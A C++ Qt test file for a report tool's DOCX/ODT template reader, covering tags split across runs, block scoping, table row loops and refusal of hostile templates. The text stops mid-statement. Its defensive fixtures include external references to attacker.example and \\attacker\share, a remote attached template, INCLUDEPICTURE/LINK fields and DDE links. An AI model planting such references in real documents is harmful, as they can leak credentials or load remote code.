// Company report templates read and checked: the tags as the user typed
// them, however Word or LibreOffice split them over runs, the blocks they
// make, the messages a template designer acts on, hostile templates refused,
// and `tessivar template`.
#include "report/templatecheck.h"
#include "report/templatefields.h"
#include "report/templatereader.h"
#include "support/docxsupport.h"
#include "support/programrun.h"
#include "support/testsupport.h"

#include <QProcess>
#include <QStandardPaths>
#include <QTest>
#include <QXmlStreamReader>

#include <sys/stat.h>

using namespace report::templates;
using namespace Qt::StringLiterals;

using testsupport::ProgramRun;

namespace {

const QByteArray WordNamespaces =
    R"(xmlns:w="http://schemas.openxmlformats.org/wordprocessingml/2006/main" )"
    R"(xmlns:r="http://schemas.openxmlformats.org/officeDocument/2006/relationships" )"
    R"(xmlns:mc="http://schemas.openxmlformats.org/markup-compatibility/2006")";

// A paragraph of one run, as Word writes the simplest one.
QByteArray p(const QByteArray &text)
{
    // Builds one `w:p` holding one run. The `xml:space="preserve"` attribute keeps leading and
    // trailing spaces, which the table rows rely on, for example " {{#findings}}". `text` goes in
    // unescaped, so callers can pass markup or an entity reference such as "&x;". A bare `<` or
    // `&` in it would break the XML.
    return R"(<w:p w:rsidR="00D51A2C" w:rsidRDefault="00D51A2C"><w:r><w:t xml:space="preserve">)" +
           text + "</w:t></w:r></w:p>";
}

// A table of rows of cells, each cell one paragraph.
QByteArray table(const QList<QList<QByteArray>> &rows)
{
    // The table properties carry only an automatic width. No grid is written, so positions come
    // from row and cell order alone.
    QByteArray xml = R"(<w:tbl><w:tblPr><w:tblW w:w="0" w:type="auto"/></w:tblPr>)";
    for (const auto &row : rows) {
        xml += R"(<w:tr w:rsidR="00AB12CD">)";
        // Each cell gets its own cell properties and exactly one paragraph. A cell's text is
        // therefore that paragraph's text, and messages name it as "row N, cell M", counted from
        // 1.
        for (const QByteArray &cell : row)
            xml +=
                R"(<w:tc><w:tcPr><w:tcW w:w="3000" w:type="dxa"/></w:tcPr>)" + p(cell) + "</w:tc>";
        xml += "</w:tr>";
    }
    return xml + "</w:tbl>";
}

// Wraps `content` in a `w:<root>` element, after the XML declaration, with the three
// WordprocessingML prefixes declared on it. For example, `wordPart("hdr", x)` gives the
// declaration, a newline, then `<w:hdr xmlns:...>x</w:hdr>`. "document" is used for the main part
// and "hdr" for a header part.
QByteArray wordPart(const char *root, const QByteArray &content)
{
    return R"(<?xml version="1.0" encoding="UTF-8" standalone="yes"?>)"
           "\n<w:" +
           QByteArray(root) + " " + WordNamespaces + ">" + content + "</w:" + root + ">";
}

// A .docx of `body` (the content of w:body) and `extra` parts.
bool writeDocx(const QString &path, const QByteArray &body,
               const QList<std::pair<QString, QByteArray>> &extra = {},
               const QByteArray &documentRels = {})
{
    // The smallest package the tests need. The content types give only a default for xml. The
    // package relationship points at word/document.xml. The body ends with an empty `w:sectPr`, as
    // saved documents do. The document relationships hold `documentRels` verbatim, and that list
    // is empty by default.
    QList<std::pair<QString, QByteArray>> files{
        {u"[Content_Types].xml"_s,
         R"(<?xml version="1.0" encoding="UTF-8"?><Types xmlns="http://schemas.openxmlformats.org/package/2006/content-types">)"
         R"(<Default Extension="xml" ContentType="application/xml"/></Types>)"},
        {u"_rels/.rels"_s,
         R"(<?xml version="1.0"?><Relationships xmlns="http://schemas.openxmlformats.org/package/2006/relationships">)"
         R"(<Relationship Id="rId1" Type="http://schemas.openxmlformats.org/officeDocument/2006/relationships/officeDocument" Target="word/document.xml"/></Relationships>)"},
        {u"word/document.xml"_s, wordPart("document", "<w:body>" + body + "<w:sectPr/></w:body>")},
        {u"word/_rels/document.xml.rels"_s,
         R"(<?xml version="1.0"?><Relationships xmlns="http://schemas.openxmlformats.org/package/2006/relationships">)" +
             documentRels + "</Relationships>"},
    };
    // Extra parts are appended after the four fixed ones as given, for example a header, a
    // settings relationship part or a large binary.
    files << extra;
    // Returns the zip writer's result, which every caller checks with QVERIFY before reading the
    // file.
    return docxsupport::writeZip(path, files);
}

// Declares each prefix used by the ODT bodies here: office, text, table, style, draw, xlink and
// dc. The flat document in `libreOfficeSavedTemplates` reuses it and adds fo for its styles.
const QByteArray OdtNamespaces =
    R"(xmlns:office="urn:oasis:names:tc:opendocument:xmlns:office:1.0" )"
    R"(xmlns:text="urn:oasis:names:tc:opendocument:xmlns:text:1.0" )"
    R"(xmlns:table="urn:oasis:names:tc:opendocument:xmlns:table:1.0" )"
    R"(xmlns:style="urn:oasis:names:tc:opendocument:xmlns:style:1.0" )"
    R"(xmlns:draw="urn:oasis:names:tc:opendocument:xmlns:drawing:1.0" )"
    R"(xmlns:xlink="http://www.w3.org/1999/xlink" xmlns:dc="http://purl.org/dc/elements/1.1/")";

// An .odt of `text` (the content of office:text) and master pages of styles.xml.
bool writeOdt(const QString &path, const QByteArray &text, const QByteArray &masterPages = {})
{
    // mimetype is the first entry and the manifest is empty. `text` goes into `office:text` of
    // content.xml. `masterPages` goes into `office:master-styles` of styles.xml, where page
    // headers live, so a header there becomes a second text part. Both are inserted unescaped.
    return docxsupport::writeZip(
        path,
        {{u"mimetype"_s, "application/vnd.oasis.opendocument.text"},
         {u"META-INF/manifest.xml"_s,
          R"(<?xml version="1.0" encoding="UTF-8"?><manifest:manifest xmlns:manifest="urn:oasis:names:tc:opendocument:xmlns:manifest:1.0" manifest:version="1.3"/>)"},
         {u"content.xml"_s, R"(<?xml version="1.0" encoding="UTF-8"?><office:document-content )" +
                                OdtNamespaces +
                                R"( office:version="1.3"><office:body><office:text>)" + text +
                                "</office:text></office:body></office:document-content>"},
         {u"styles.xml"_s, R"(<?xml version="1.0" encoding="UTF-8"?><office:document-styles )" +
                               OdtNamespaces + R"( office:version="1.3"><office:master-styles>)" +
                               masterPages + "</office:master-styles></office:document-styles>"}});
}

// Problems of a template, or its refusal as the only line.
QStringList problemsOf(const QString &path, Check *check = nullptr, Template *read = nullptr)
{
    // An empty string from `readTemplate` means it was read. Anything else is the whole reason for
    // refusing.
    Template tpl;
    const QString refusal = readTemplate(path, &tpl);
    // A refusal returns at once as one "refused: " line and leaves `*check` and `*read` untouched.
    // The hostile-template rows therefore compare against a single line.
    if (!refusal.isEmpty())
        return {u"refused: "_s + refusal};
    // Checking runs only on a template that was read. Problems come back as text in the order
    // `checkTemplate` lists them.
    const Check result = checkTemplate(tpl);
    QStringList lines;
    for (const Problem &problem : result.problems)
        lines << problem.text();
    // The check result and the template are copied out only when the caller asks, so tests can
    // inspect tags, blocks and spans after comparing messages.
    if (check)
        *check = result;
    if (read)
        *read = tpl;
    return lines;
}

// Every span of every paragraph names the characters it stands for in the
// part's XML: read the part again, token by token, and compare.
void verifySpans(const Template &tpl)
{
    // Each part is parsed again from its raw bytes in `tpl.files`, looked up by part name. A
    // span's token must therefore be numbered the way this loop numbers them: the zero-based count
    // of `readNext` calls, counting every kind of token, not only text.
    for (const TextPart &part : tpl.parts) {
        QHash<qint64, QString> tokenText;
        QXmlStreamReader reader(tpl.files.value(part.name));
        // Only Characters tokens are remembered. An element such as a tab or line break yields no
        // text here, which is how the else branch below recognises it.
        for (qint64 token = 0; !reader.atEnd(); ++token) {
            if (reader.readNext() == QXmlStreamReader::Characters)
                tokenText.insert(token, reader.text().toString());
        }
        for (const Paragraph &paragraph : part.paragraphs) {
            // The spans must tile the paragraph text in order. Each starts where the last ended,
            // and the last ends at the text's length. For "Dear {{client}}", the runs give spans
            // [0,5) "Dear ", [5,7) "{{", [7,10) "cli" and [10,15) "ent}}".
            int covered = 0;
            for (const Span &span : paragraph.spans) {
                QCOMPARE(span.start, covered);
                covered += span.length;
                const QString shown = paragraph.text.mid(span.start, span.length);
                // A span over a text token must show exactly the characters at its offset in that
                // token. For the "cli" run that is offset 0 and length 3. Deleted text such as
                // `w:delText` has no span at all, so it never reaches the paragraph text.
                if (tokenText.contains(span.token))
                    QCOMPARE(tokenText.value(span.token).mid(span.offset, span.length), shown);
                else // an element standing for a tab, a line break or spaces
                    QVERIFY2(shown.trimmed().isEmpty(), qPrintable(shown));
            }
            QCOMPARE(covered, paragraph.text.size());
        }
    }
}

// Collects the XML tokens a tag's text came from, so a test can assert how many pieces a split tag
// was joined from.
QSet<qint64> tokensOf(const Template &tpl, const Tag &tag)
{
    QSet<qint64> tokens;
    const Paragraph &paragraph = tpl.parts.at(tag.part).paragraphs.at(tag.paragraph);
    for (const Span &span : paragraph.spans) {
        // Overlap uses half-open ranges, so a span that only touches a tag's edge is left out. For
        // "Dear {{client}}," the tag is [5,15). "Dear " ends at 5, and 5 > 5 fails, so it is out.
        // ", " starts at 15, and 15 < 15 fails, so it is out too. "{{", "cli" and "ent}}" give 3
        // tokens.
        if (span.start < tag.start + tag.length && span.start + span.length > tag.start)
            tokens << span.token;
    }
    return tokens;
}

ProgramRun tessivar(const QStringList &arguments)
{
    // Runs the built program at the compiled-in TESSIVAR_EXECUTABLE path, in an environment
    // without a display, with a 60000 ms (one minute) limit. The result holds the exit status and
    // both output streams.
    return testsupport::runProgram(QStringLiteral(TESSIVAR_EXECUTABLE), arguments,
                                   testsupport::environmentWithoutDisplay(), 60000);
}

} // namespace

// Each private slot is one test. A slot ending in `_data` supplies the rows for the slot of the
// same name.
class TestTemplates : public QObject
{
    Q_OBJECT

private slots:
    void wordSplitTagsReadWhole();
    void libreOfficeSplitTagsReadWhole();
    void checkedTemplates_data();
    void checkedTemplates();
    void tableBlocks_data();
    void tableBlocks();
    void hostileTemplates_data();
    void hostileTemplates();
    void libreOfficeSavedTemplates();
    void listFields();
    void checkCommand();
};

void TestTemplates::wordSplitTagsReadWhole()
{
    // The files below use relative names and are written into this working directory.
    testsupport::WorkDir dir;
    // As Word leaves a paragraph after spell checking, reformatting and a
    // tracked edit: "{{client}}" in three runs of different formatting
    // between proofErr marks, an inserted piece inside a tag, deleted text
    // (which must not count), a bookmark, a comment range, a rendered page
    // break, a tab; links, content controls and smart tags around runs.
    const QByteArray paragraph =
        R"(<w:p w:rsidR="00A1B2C3" w:rsidRDefault="00D4E5F6" w:rsidP="00A1B2C3">)"
        R"(<w:pPr><w:pStyle w:val="Normal"/><w:rPr><w:b/></w:rPr></w:pPr>)"
        R"(<w:r w:rsidRPr="00112233"><w:t xml:space="preserve">Dear </w:t></w:r>)"
        R"(<w:r w:rsidR="00C0FFEE"><w:rPr><w:b/></w:rPr><w:t>{{</w:t></w:r>)"
        R"(<w:proofErr w:type="spellStart"/><w:r w:rsidR="00C0FFEE"><w:rPr><w:i/></w:rPr><w:t>cli</w:t></w:r>)"
        R"(<w:r><w:rPr><w:u w:val="single"/></w:rPr><w:lastRenderedPageBreak/><w:t>ent}}</w:t></w:r>)"
        R"(<w:proofErr w:type="spellEnd"/><w:r><w:t xml:space="preserve">, </w:t></w:r>)"
        R"(<w:del w:id="1" w:author="Editor" w:date="2026-01-01T00:00:00Z"><w:r><w:delText>{{clinet}}</w:delText></w:r></w:del>)"
        R"(<w:bookmarkStart w:id="0" w:name="_Hlk1"/><w:commentRangeStart w:id="3"/>)"
        R"(<w:r><w:t>{{engagement.</w:t></w:r>)"
        R"(<w:ins w:id="2" w:author="Editor" w:date="2026-01-01T00:00:00Z"><w:r><w:t>mar</w:t></w:r></w:ins>)"
        R"(<w:r><w:t>king}}</w:t></w:r><w:bookmarkEnd w:id="0"/><w:commentRangeEnd w:id="3"/>)"
        R"(<w:r><w:tab/><w:t>for </w:t></w:r>)"
        R"(<w:hyperlink r:id="rId9" w:history="1"><w:r><w:t>{{company}}</w:t></w:r></w:hyperlink>)"
        R"(<w:smartTag w:uri="urn:x" w:element="place"><w:r><w:t xml:space="preserve"> {{da</w:t></w:r></w:smartTag>)"
        R"(<w:sdt><w:sdtPr><w:alias w:val="Title"/></w:sdtPr><w:sdtContent><w:r><w:t>te}}</w:t></w:r></w:sdtContent></w:sdt>)"
        R"(<w:r><w:br/><w:t>end</w:t></w:r></w:p>)";
    // A text box Word writes twice, as a drawing and as a VML fallback: its
    // paragraph counts once.
    const QByteArray textBox =
        R"(<w:p><w:r><mc:AlternateContent><mc:Choice Requires="wps"><w:drawing><w:txbxContent>)" +
        p("{{title}}") +
        R"(</w:txbxContent></w:drawing></mc:Choice><mc:Fallback><w:pict><w:txbxContent>)" +
        p("{{title}}") +
        R"(</w:txbxContent></w:pict></mc:Fallback></mc:AlternateContent></w:r></w:p>)";
    // A header part holding a tag the body also uses. No relationship names it, yet it is read as
    // the second part, and its tag is counted again.
    const QByteArray header = wordPart("hdr", p("{{engagement.marking}}"));
    {
        // The hyperlink's `r:id` refers to rId9, declared here as an external hyperlink. Unlike
        // the external image relationship in `hostileTemplates`, this one is accepted: no refusal
        // and no problems are expected.
        const bool written = writeDocx(
            u"split.docx"_s, paragraph + textBox, {{u"word/header1.xml"_s, header}},
            R"(<Relationship Id="rId9" Type="http://schemas.openxmlformats.org/officeDocument/2006/relationships/hyperlink" )"
            R"(Target="https://example.com/" TargetMode="External"/>)");
        QVERIFY(written);
    };

    Check check;
    Template tpl;
    // An empty list means the template was read and checked with no problems. Only then are
    // `check` and `tpl` filled.
    QCOMPARE(problemsOf(u"split.docx"_s, &check, &tpl), QStringList());
    QCOMPARE(tpl.format, Format::Docx);
    QCOMPARE(tpl.parts.size(), 2);
    // The deleted "{{clinet}}" is gone and the inserted "mar" is joined into its tag. `w:tab`
    // became a tab and `w:br` a newline. The space that opens the smart tag's run is kept.
    QCOMPARE(tpl.parts.at(0).paragraphs.at(0).text,
             u"Dear {{client}}, {{engagement.marking}}\tfor {{company}} {{date}}\nend"_s);
    QCOMPARE(tpl.parts.at(0).paragraphs.size(), 3); // the text box's paragraph sits inside another
    // The text box's paragraph appears once, even though both the drawing and its fallback hold
    // it.
    QCOMPARE(tpl.parts.at(0).paragraphs.at(2).text, u"{{title}}"_s);
    QCOMPARE(tpl.parts.at(1).name, u"word/header1.xml"_s);
    QStringList names;
    for (const Tag &tag : check.tags)
        names << tag.name;
    // Tags are listed in reading order: the body's paragraphs first, then the header part.
    QCOMPARE(names, (QStringList{u"client"_s, u"engagement.marking"_s, u"company"_s, u"date"_s,
                                 u"title"_s, u"engagement.marking"_s}));
    // Every occurrence counts, including the same field used twice: engagement.marking appears in
    // both body and header, so the count is 6.
    QCOMPARE(check.fieldCount, 6);
    QCOMPARE(tokensOf(tpl, check.tags.at(0)).size(), 3); // {{ / cli / ent}}
    QCOMPARE(tokensOf(tpl, check.tags.at(1)).size(), 3); // the inserted piece among them
    verifySpans(tpl);
}

void TestTemplates::libreOfficeSplitTagsReadWhole()
{
    testsupport::WorkDir dir;
    // Cases the ODT reader must handle. The deleted "{{clinet}}" sits in a tracked-changes region.
    // A heading counts as a paragraph. Nested spans split a tag. `text:s c="3"` stands for three
    // spaces. There is a bookmark inside a tag, and an annotation whose "{{bogus}}" must not be
    // reported. A soft page break adds nothing, and a line break becomes a newline.
    const QByteArray text =
        R"(<text:tracked-changes><text:changed-region text:id="ct1"><text:deletion><office:change-info>)"
        R"(<dc:creator>Editor</dc:creator></office:change-info><text:p>{{clinet}}</text:p></text:deletion>)"
        R"(</text:changed-region></text:tracked-changes>)"
        R"(<text:h text:style-name="Heading_20_1" text:outline-level="1">Report for <text:span text:style-name="T1">{{cli</text:span>)"
        R"(<text:span text:style-name="T2"><text:span text:style-name="T3">en</text:span>t}}</text:span></text:h>)"
        R"(<text:p text:style-name="P1">Dear<text:s text:c="3"/>{{engagement.<text:bookmark text:name="b1"/>contact}},)"
        R"(<text:change text:change-id="ct1"/><text:tab/><text:a xlink:type="simple" xlink:href="https://example.com/">{{company}}</text:a>)"
        R"(<office:annotation><dc:creator>Reviewer</dc:creator><text:p>{{bogus}}</text:p></office:annotation>)"
        R"(<text:soft-page-break/><text:line-break/>{{#if summary}}</text:p>)"
        R"(<text:p text:style-name="P2">{{{summary}}}</text:p><text:p>{{/if}}</text:p>)"
        R"(<table:table table:name="Findings"><table:table-column/>)"
        R"(<table:table-row><table:table-cell><text:p>{{#findings}}{{finding.number}}</text:p></table:table-cell>)"
        R"(<table:table-cell><text:p>{{finding.title}}{{/findings}}</text:p></table:table-cell></table:table-row>)"
        R"(</table:table>)";
    // The header sits in a master page of styles.xml, and a span splits its tag.
    const QByteArray master =
        R"(<style:master-page style:name="Standard"><style:header><text:p>{{engagement.<text:span>marking}}</text:span></text:p>)"
        R"(</style:header></style:master-page>)";
    QVERIFY(writeOdt(u"split.odt"_s, text, master));

    Check check;
    Template tpl;
    QCOMPARE(problemsOf(u"split.odt"_s, &check, &tpl), QStringList());
    QCOMPARE(tpl.format, Format::Odt);
    QCOMPARE(tpl.parts.size(), 2);
    // Paragraph 0 is the heading, then P1, the summary paragraph and the "{{/if}}" paragraph. The
    // first table cell is index 4, so neither the annotation's paragraph nor the tracked
    // deletion's paragraph is counted.
    const QList<Paragraph> &paragraphs = tpl.parts.at(0).paragraphs;
    QCOMPARE(paragraphs.at(0).text, u"Report for {{client}}"_s);
    QCOMPARE(paragraphs.at(1).text,
             u"Dear   {{engagement.contact}},\t{{company}}\n{{#if summary}}"_s);
    QCOMPARE(paragraphs.at(4).where.text(), u"content.xml, table 1, row 1, cell 1"_s);
    QCOMPARE(tpl.parts.at(1).paragraphs.at(0).text, u"{{engagement.marking}}"_s);
    // Two blocks, in order of opening: the `#if` and then `#findings`. The second is a row loop
    // because it opens at the start of the row's first cell and closes at the end of its last
    // cell.
    QCOMPARE(check.blockCount, 2);
    QVERIFY(check.blocks.at(1).rowLoop);
    // Tag 0 is client, joined from "{{cli", "en" and "t}}": three text tokens under different
    // spans.
    QCOMPARE(tokensOf(tpl, check.tags.at(0)).size(), 3);
    verifySpans(tpl);
}

void TestTemplates::checkedTemplates_data()
{
    QTest::addColumn<QByteArray>("body");
    QTest::addColumn<QStringList>("problems");
    // Each message starts with the part and the paragraph counted from 1. Then comes the problem,
    // then " near " and an excerpt of the paragraph.
    const QString at1 = u"word/document.xml, paragraph 1: "_s;

    // Valid scoping. Item fields live inside their block, and hosts and references nest inside
    // findings. finding.cvss works as a block around its own field. `{{^findings}}` opens an
    // inverted block, and `{{#if}}` tests a field.
    QTest::newRow("nested blocks in scope")
        << p("{{#ratings}}{{rating.name}} ({{rating.count}})") +
               p("{{#findings}}{{finding.number}}") +
               p("{{#hosts}}{{host.host}}:{{host.port}}{{/"
                 "hosts}}{{#references}}{{reference.url}}{{/references}}") +
               p("{{#finding.cvss}}{{finding.cvss.vector}}{{/finding.cvss}}{{/findings}}{{/"
                 "ratings}}") +
               p("{{^findings}}No findings.{{/findings}}{{#if "
                 "engagement.contact}}{{engagement.contact}}{{/if}}")
        << QStringList();
    // Triple braces on a plain text field are accepted, and a `{{! }}` note is ignored.
    QTest::newRow("rich tag on a text field taken as text")
        << p("{{{client}}} {{! a note for designers }}") << QStringList();
    // Spaces inside the braces are ignored, including after `#` and `/`.
    QTest::newRow("spaces inside tags")
        << p("{{ client }} {{# scope }}{{ entry.host }}{{/ scope }}") << QStringList();
    // The 37-character paragraph is shown as its first 33 characters followed by "…". A near name
    // is suggested.
    QTest::newRow("unknown field")
        << p("Dear {{clinet}}, this report sets out")
        << QStringList{
               at1 +
               u"unknown field {{clinet}} (did you mean client?) near \"Dear {{clinet}}, this report sets…\""_s};
    QTest::newRow("field out of scope")
        << p("{{finding.title}}")
        << QStringList{
               at1 +
               u"{{finding.title}} is valid only inside {{#findings}}…{{/findings}} near \"{{finding.title}}\""_s};
    // An item field is accepted only inside its own block, not in some other open block.
    QTest::newRow("item of another block")
        << p("{{#scope}}{{host.host}}{{/scope}}")
        << QStringList{
               at1 +
               u"{{host.host}} is valid only inside {{#hosts}}…{{/hosts}} near \"{{#scope}}{{host.host}}{{/scope}}\""_s};
    // Reported at the opener's paragraph. The field in paragraph 2 raises nothing, since it is
    // inside the still-open block.
    QTest::newRow("block not closed")
        << p("{{#findings}}") + p("{{finding.title}}")
        << QStringList{
               at1 +
               u"{{#findings}} is not closed in word/document.xml ({{/findings}} missing) near \"{{#findings}}\""_s};
    QTest::newRow("close without open")
        << p("x") + p("end {{/scope}}")
        << QStringList{
               u"word/document.xml, paragraph 2: {{/scope}} closes a block that is not open near \"end {{/scope}}\""_s};
    // One problem only: the later `{{/findings}}` is not reported again. The excerpt is cut at the
    // front, dropping "{{#", so it ends at the problem.
    QTest::newRow("crossed blocks")
        << p("{{#scope}}{{#findings}}{{/scope}}{{/findings}}")
        << QStringList{
               at1 +
               u"{{/scope}} closes {{#scope}} while {{#findings}} (word/document.xml, paragraph 1) "
               u"opened "
               u"inside it is still open: blocks cross near \"…scope}}{{#findings}}{{/scope}}{{/findings}}\""_s};
    QTest::newRow("if not closed")
        << p("{{#if summary}}")
        << QStringList{
               at1 +
               u"{{#if summary}} is not closed in word/document.xml ({{/if}} missing) near \"{{#if summary}}\""_s};
    QTest::newRow("no closing braces")
        << p("Dear {{client, welcome")
        << QStringList{
               at1 +
               u"{{ without its closing }} in the same paragraph near \"Dear {{client, welcome\""_s};
    QTest::newRow("unbalanced braces")
        << p("{{{summary}}")
        << QStringList{
               at1 +
               u"{{{summary}} has unbalanced braces: write {{name}} for text or {{{name}}} for "
               u"formatted text near \"{{{summary}}\""_s};
    // Three problems in text order. The nameless `{{#if}}` opens no block, so its `{{/if}}` then
    // closes nothing.
    QTest::newRow("empty name")
        << p("{{ }} {{#if}}{{/if}}")
        << QStringList{
               at1 + u"{{ }} names no field near \"{{ }} {{#if}}{{/if}}\""_s,
               at1 + u"{{#if}} names no field near \"{{ }} {{#if}}{{/if}}\""_s,
               at1 + u"{{/if}} closes a block that is not open near \"{{ }} {{#if}}{{/if}}\""_s};
    QTest::newRow("characters outside names")
        << p("{{client-name}}")
        << QStringList{
               at1 +
               u"{{client-name}}: a name is letters, digits and _, in parts joined by dots near \"{{client-name}}\""_s};
    QTest::newRow("block written as a field")
        << p("{{findings}}")
        << QStringList{
               at1 +
               u"{{findings}} is a block, not a field: write {{#findings}}…{{/findings}} near \"{{findings}}\""_s};
    QTest::newRow("rich field written as text")
        << p("{{summary}}")
        << QStringList{
               at1 + u"{{summary}} is formatted text: write {{{summary}}} near \"{{summary}}\""_s};
    QTest::newRow("rich field as a block")
        << p("{{#summary}}x{{/summary}}")
        << QStringList{at1 +
                       u"{{#summary}}: summary is formatted text, not a block; {{#if "
                       u"summary}}…{{/if}} shows "
                       u"what it holds only when it is set near \"{{#summary}}x{{/summary}}\""_s};
    QTest::newRow("rich field beside text")
        << p("See {{{summary}}}")
        << QStringList{
               at1 +
               u"{{{summary}}} must stand alone in its paragraph, which it replaces with formatted "
               u"text near \"See {{{summary}}}\""_s};
    // Checking goes on after a problem, so every one is listed. "a1" gets no suggestion, because
    // no field name is close enough.
    QTest::newRow("every problem reported")
        << p("{{a1}} and {{b1}}") + p("{{#findings}}")
        << QStringList{
               at1 + u"unknown field {{a1}} near \"{{a1}} and {{b1}}\""_s,
               at1 + u"unknown field {{b1}} near \"{{a1}} and {{b1}}\""_s,
               u"word/document.xml, paragraph 2: {{#findings}} is not closed in word/document.xml "
               u"({{/findings}} missing) near \"{{#findings}}\""_s};
}

void TestTemplates::checkedTemplates()
{
    // Each row's body becomes the whole body of a .docx, and the messages must match exactly, in
    // order.
    QFETCH(QByteArray, body);
    QFETCH(QStringList, problems);
    testsupport::WorkDir dir;
    QVERIFY(writeDocx(u"t.docx"_s, body));
    QCOMPARE(problemsOf(u"t.docx"_s), problems);
}

void TestTemplates::tableBlocks_data()
{
    QTest::addColumn<QByteArray>("body");
    QTest::addColumn<QStringList>("problems");
    // When a row expects no problems, `rowLoop` says whether the one block found must repeat whole
    // table rows.
    QTest::addColumn<bool>("rowLoop");

    QTest::newRow("one row repeated")
        << table({{"No.", "Title"},
                  {"{{#findings}}{{finding.number}}", "{{finding.title}}{{/findings}}"}})
        << QStringList() << true;
    // The spaces before the opener and after the closer still count as the start of the first cell
    // and the end of the last cell. The loop spans two rows, the second holding a rich field
    // alone.
    QTest::newRow("two rows repeated")
        << table({{" {{#findings}}{{finding.number}}", "{{finding.title}}"},
                  {"{{{finding.description}}}", "{{/findings}} "}})
        << QStringList() << true;
    QTest::newRow("block inside one cell")
        << table({{"{{#scope}}{{entry.host}}{{/scope}}", "x"}}) << QStringList() << false;
    // A block in plain paragraphs around a table is an ordinary block, not a row loop.
    QTest::newRow("block around a whole table")
        << p("{{#findings}}") + table({{"{{finding.title}}"}}) + p("{{/findings}}") << QStringList()
        << false;
    // Two cells of one row in a three-cell row. The block neither stays in one cell nor wraps
    // whole rows.
    QTest::newRow("across cells")
        << table({{"{{#findings}}{{finding.number}}", "{{/findings}} more", "x"}})
        << QStringList{u"word/document.xml, table 1, row 1, cell 1: {{#findings}} opens in row 1, "
                       u"cell 1 and "
                       u"{{/findings}} closes in row 1, cell 2 of table 1: a block in a table "
                       u"stays in one cell, or "
                       u"wraps whole rows (opening at the start of a row's first cell, closing at "
                       u"the end of a "
                       u"row's last cell) near \"{{#findings}}{{finding.number}}\""_s}
        << false;
    // The location is the table cell where the tag sits. The other end is named in parentheses as
    // a plain paragraph.
    QTest::newRow("opens outside a table, closes inside")
        << p("{{#findings}}") + table({{"{{/findings}}"}})
        << QStringList{u"word/document.xml, table 1, row 1, cell 1: {{/findings}} closes inside "
                       u"table 1 but "
                       u"{{#findings}} opens outside it (word/document.xml, paragraph 1) near \"{{/findings}}\""_s}
        << false;
    QTest::newRow("opens inside a table, closes outside")
        << table({{"{{#findings}}"}}) + p("{{/findings}}")
        << QStringList{u"word/document.xml, table 1, row 1, cell 1: {{#findings}} opens inside "
                       u"table 1 but "
                       u"{{/findings}} closes outside it (word/document.xml, paragraph 2) near \"{{#findings}}\""_s}
        << false;
}

void TestTemplates::tableBlocks()
{
    QFETCH(QByteArray, body);
    QFETCH(QStringList, problems);
    QFETCH(bool, rowLoop);
    testsupport::WorkDir dir;
    QVERIFY(writeDocx(u"t.docx"_s, body));
    Check check;
    QCOMPARE(problemsOf(u"t.docx"_s, &check), problems);
    // Blocks are compared only for rows with no problems, and each such row has exactly one block.
    if (problems.isEmpty()) {
        QCOMPARE(check.blocks.size(), 1);
        QCOMPARE(check.blocks.at(0).rowLoop, rowLoop);
    }
}

void TestTemplates::hostileTemplates_data()
{
    QTest::addColumn<QString>("kind");
    QTest::addColumn<QString>("refusal");

    // An image relationship in external mode, pointing at a network share path, is refused. It is
    // reported with its part and relationship id.
    QTest::newRow("external picture")
        << u"external"_s
        << u"refused: refers to \"\\\\attacker\\share\\logo.png\" outside the file (word/_rels/document.xml.rels, relationship rId5)"_s;
    // A relationship part for settings is checked even though the package has no settings part.
    QTest::newRow("external attached template")
        << u"attached"_s
        << u"refused: refers to \"http://attacker.example/t.dotm\" outside the file (word/_rels/settings.xml.rels, relationship rId1)"_s;
    QTest::newRow("doctype with an entity")
        << u"doctype"_s
        << u"refused: has a document type declaration (word/document.xml), which no template part has"_s;
    QTest::newRow("odt picture from outside")
        << u"odtimage"_s
        << u"refused: fetches \"http://attacker.example/x.png\" from outside the file (content.xml)"_s;
    // The field's instruction is joined from its two `instrText` runs, " INCLUDE" and "PICTURE …",
    // and is shown trimmed.
    QTest::newRow("field fetching a picture")
        << u"includepicture"_s
        << u"refused: has a field that reads a file or an address when it is updated "
           u"(word/document.xml, paragraph 1: "
           u"INCLUDEPICTURE \"\\\\attacker\\share\\logo.png\" \\d)"_s;
    // A simple field's instruction comes from its `w:instr` attribute, with `&quot;` read as a
    // quote.
    QTest::newRow("simple field linking a file")
        << u"linkfield"_s
        << u"refused: has a field that reads a file or an address when it is updated "
           u"(word/document.xml, paragraph 1: "
           u"LINK Excel.Sheet.8 \"C:\\x.xls\")"_s;
    // An annotation's text is skipped when reading tags, yet an image inside it is still refused.
    QTest::newRow("odt picture from outside in a comment")
        << u"odtannotation"_s
        << u"refused: fetches \"//attacker/share/x.png\" from outside the file (content.xml)"_s;
    QTest::newRow("odt DDE link")
        << u"odtdde"_s
        << u"refused: has a DDE link, which reads another program's data when it is opened (content.xml)"_s;
    // The part written below is one byte over this limit.
    QTest::newRow("oversized part")
        << u"oversized"_s << u"refused: is larger than 64 MB unpacked"_s;
    QTest::newRow("fifo") << u"fifo"_s << u"refused: is not a regular file"_s;
    QTest::newRow("not a package") << u"text"_s << u"refused: is not a DOCX or ODT template"_s;
    QTest::newRow("zip of something else")
        << u"zip"_s << u"refused: is not a DOCX or ODT template"_s;
    QTest::newRow("broken XML")
        << u"broken"_s
        << u"refused: cannot be read (word/document.xml, line 2: Opening and ending tag mismatch.)"_s;
}

void TestTemplates::hostileTemplates()
{
    QFETCH(QString, kind);
    QFETCH(QString, refusal);
    testsupport::WorkDir dir;
    // Every kind is written to the same name with no extension, so the reader must tell DOCX, ODT
    // and others apart by content.
    const QString path = u"hostile"_s;
    if (kind == u"external") {
        {
            const bool written = writeDocx(
                path, p("{{client}}"), {},
                R"(<Relationship Id="rId5" Type="http://schemas.openxmlformats.org/officeDocument/2006/relationships/image" )"
                R"(Target="\\attacker\share\logo.png" TargetMode="External"/>)");
            QVERIFY(written);
        };
    } else if (kind == u"attached") {
        {
            const bool written = writeDocx(
                path, p("{{client}}"),
                {{u"word/_rels/settings.xml.rels"_s,
                  R"(<Relationships xmlns="http://schemas.openxmlformats.org/package/2006/relationships">)"
                  R"(<Relationship Id="rId1" Type="http://schemas.openxmlformats.org/officeDocument/2006/relationships/attachedTemplate" )"
                  R"(Target="http://attacker.example/t.dotm" TargetMode="External"/></Relationships>)"}});
            QVERIFY(written);
        };
    } else if (kind == u"doctype") {
        {
            // A bare package with just two parts. The DOCTYPE alone is the reason for refusal.
            const bool written = docxsupport::writeZip(
                path, {{u"[Content_Types].xml"_s, "<Types/>"},
                       {u"word/document.xml"_s,
                        R"(<?xml version="1.0"?><!DOCTYPE w:document [<!ENTITY x "{{client}}">]>)"
                        R"(<w:document )" +
